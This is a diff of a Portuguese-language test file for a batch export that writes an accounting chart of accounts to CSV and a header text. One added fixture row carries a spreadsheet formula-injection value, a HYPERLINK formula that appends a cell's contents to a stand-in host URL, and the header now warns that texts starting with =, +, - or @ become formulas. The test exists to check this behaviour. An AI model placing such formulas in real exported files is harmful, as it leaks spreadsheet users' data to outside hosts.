@@ -85,22 +85,23 @@ describe('runLote grava no disco', () => {
           contas([
             { codigo: '1.01', descricao: 'Caixa; "geral"\n€', nivel: 12.5 },
             { codigo: '2', descricao: 'Ação ő 😀', nivel: null },
+            { codigo: '-3', descricao: '=HYPERLINK("http://x.example/?"&A1,"Clique")', nivel: 1 },
           ]),
         ],
       },
       s,
       (e) => eventos.push(e),
     );
-    expect(r).toMatchObject({ ok: true, destino: 'lote', log: ['KBal/plano_contas.csv: 2 registro(s)'] });
-    expect(r.resumo).toEqual([{ entity: 'plano_contas', label: 'Plano de contas', enviados: 2, gravados: 2, ignorados: 0, erros: 0 }]);
+    expect(r).toMatchObject({ ok: true, destino: 'lote', log: ['KBal/plano_contas.csv: 3 registro(s)'] });
+    expect(r.resumo).toEqual([{ entity: 'plano_contas', label: 'Plano de contas', enviados: 3, gravados: 3, ignorados: 0, erros: 0 }]);
     expect(r.saida).toMatch(/[/\\]Acucar_Cia_Ltda_\d{8}_\d{6}$/);
     expect(readFileSync(join(r.saida!, 'KBal', 'plano_contas.csv'))).toEqual(
-      b('codigo;descricao;nivel\r\n1.01;"Caixa; ""geral""\n', [0x80], '";13\r\n2;A', [0xe7, 0xe3], 'o ? ?;\r\n'),
+      b('codigo;descricao;nivel\r\n1.01;"Caixa; ""geral""\n', [0x80], '";13\r\n2;A', [0xe7, 0xe3], 'o ? ?;\r\n-3;"=HYPERLINK(""http://x.example/?""&A1,""Clique"")";1\r\n'),
     );
     expect(eventos.map((e) => [e.done, e.status])).toEqual([
       [0, 'gravando'],
       [0, 'gravando'],
-      [2, 'ok'],
+      [3, 'ok'],
     ]);
   });
 
@@ -116,8 +117,9 @@ describe('runLote grava no disco', () => {
     expect(linhas[1]).toBe('Projeto: P');
     expect(linhas[2]).toMatch(/^Gerado em: \d{2}\/\d{2}\/\d{4},? \d{2}:\d{2}:\d{2} por .*$/);
     expect(linhas[3]).toBe('Formato: TXT · separador "|" · codificação utf8bom · data aaaa-mm-dd · decimal "." · com cabeçalho');
-    expect(linhas[5]).toBe('No Borvane: Utilitários › Banco de Dados › Importação — escolha o leiaute (.KDX) do cadastro e o arquivo correspondente abaixo.');
-    expect(linhas.slice(7)).toEqual([
+    expect(linhas[4]).toBe('Os textos vão como estão no cadastro: um texto que começa com =, +, - ou @ vira fórmula se o arquivo for aberto direto numa planilha.');
+    expect(linhas[6]).toBe('No Borvane: Utilitários › Banco de Dados › Importação — escolha o leiaute (.KDX) do cadastro e o arquivo correspondente abaixo.');
+    expect(linhas.slice(8)).toEqual([
       'KBal/plano_contas.txt — Plano de contas (1 registros)',
       '   1. codigo                     Código da conta * — código',
       '   2. descricao                  Descrição * — texto',
